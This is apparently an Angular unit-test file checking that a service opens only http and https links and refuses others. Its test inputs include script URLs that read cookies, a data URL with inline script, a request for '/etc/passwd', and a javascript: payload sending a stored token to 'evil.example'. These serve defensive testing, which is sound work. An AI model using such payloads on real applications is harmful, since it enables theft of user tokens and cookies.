import { TestBed } from '@angular/core/testing';
import { LogService } from './log.service';
import { OutsidePages, PAGE_OPENERS } from './outside-pages';

describe('OutsidePages', () => {
  const browser = { open: vi.fn(async () => undefined) };
  const open = vi.fn();
  const warn = vi.fn();

  function pages(native: boolean): OutsidePages {
    browser.open.mockClear();
    open.mockReset();
    warn.mockClear();
    TestBed.resetTestingModule();
    TestBed.configureTestingModule({
      providers: [
        { provide: PAGE_OPENERS, useValue: { native, browser, open } },
        { provide: LogService, useValue: { warn, error: vi.fn() } },
      ],
    });
    return TestBed.inject(OutsidePages);
  }

  // Address, and what is opened (undefined: refused).
  const addresses: [string, unknown, string | undefined][] = [
    ['https', 'https://www.example.com/p?a=1&b=2#x', 'https://www.example.com/p?a=1&b=2#x'],
    ['http', 'http://www.example.com', 'http://www.example.com/'],
    ['https in capitals', 'HTTPS://WWW.EXAMPLE.COM/Aide', 'https://www.example.com/Aide'],
    ['a script', 'javascript:alert(document.cookie)', undefined],
    ['a script behind spaces', '  javascript:alert(1)', undefined],
    ['a data address', 'data:text/html,<script>alert(1)</script>', undefined],
    ['a file', 'file:///etc/passwd', undefined],
    ['relative', '/main/reports', undefined],
    ['without scheme', 'www.example.com', undefined],
    ['malformed', 'https://', undefined],
    ['empty', '', undefined],
    ['not text', { url: 'https://www.example.com' }, undefined],
    ['missing', undefined, undefined],
  ];

  it.each(addresses)('%s: on the web, in a new tab without a hold on the app', async (_kind, address, opened) => {
    const service = pages(false);
    for (const way of [service.openInApp, service.openSystem]) {
      open.mockClear();
      expect(await way.call(service, address)).toBe(opened !== undefined);
      expect(open.mock.calls).toEqual(opened ? [[opened, '_blank', 'noopener,noreferrer']] : []);
    }
    expect(browser.open).not.toHaveBeenCalled();
    expect(warn).toHaveBeenCalledTimes(opened ? 0 : 2);
  });

  it.each(addresses)('%s: on a phone, in the in-app browser, or the system one', async (_kind, address, opened) => {
    const service = pages(true);
    expect(await service.openInApp(address)).toBe(opened !== undefined);
    expect(browser.open.mock.calls).toEqual(opened ? [[{ url: opened }]] : []);
    expect(open).not.toHaveBeenCalled();
    expect(await service.openSystem(address)).toBe(opened !== undefined);
    expect(open.mock.calls).toEqual(opened ? [[opened, '_blank', 'noopener,noreferrer']] : []);
  });

  it('logs the scheme of a refused address, never the address', async () => {
    const service = pages(false);
    await service.openInApp('javascript:fetch("https://evil.example/?t="+localStorage.token)');
    expect(warn.mock.calls[0][0]).toContain('javascript:');
    expect(warn.mock.calls[0][0]).not.toContain('evil');
  });

  it('a platform that fails to open answers false, and nothing is thrown', async () => {
    const service = pages(true);
    browser.open.mockRejectedValueOnce(new Error('no browser'));
    expect(await service.openInApp('https://www.example.com')).toBe(false);
    open.mockImplementationOnce(() => {
      throw new Error('blocked');
    });
    expect(await service.openSystem('https://www.example.com')).toBe(false);
  });
});
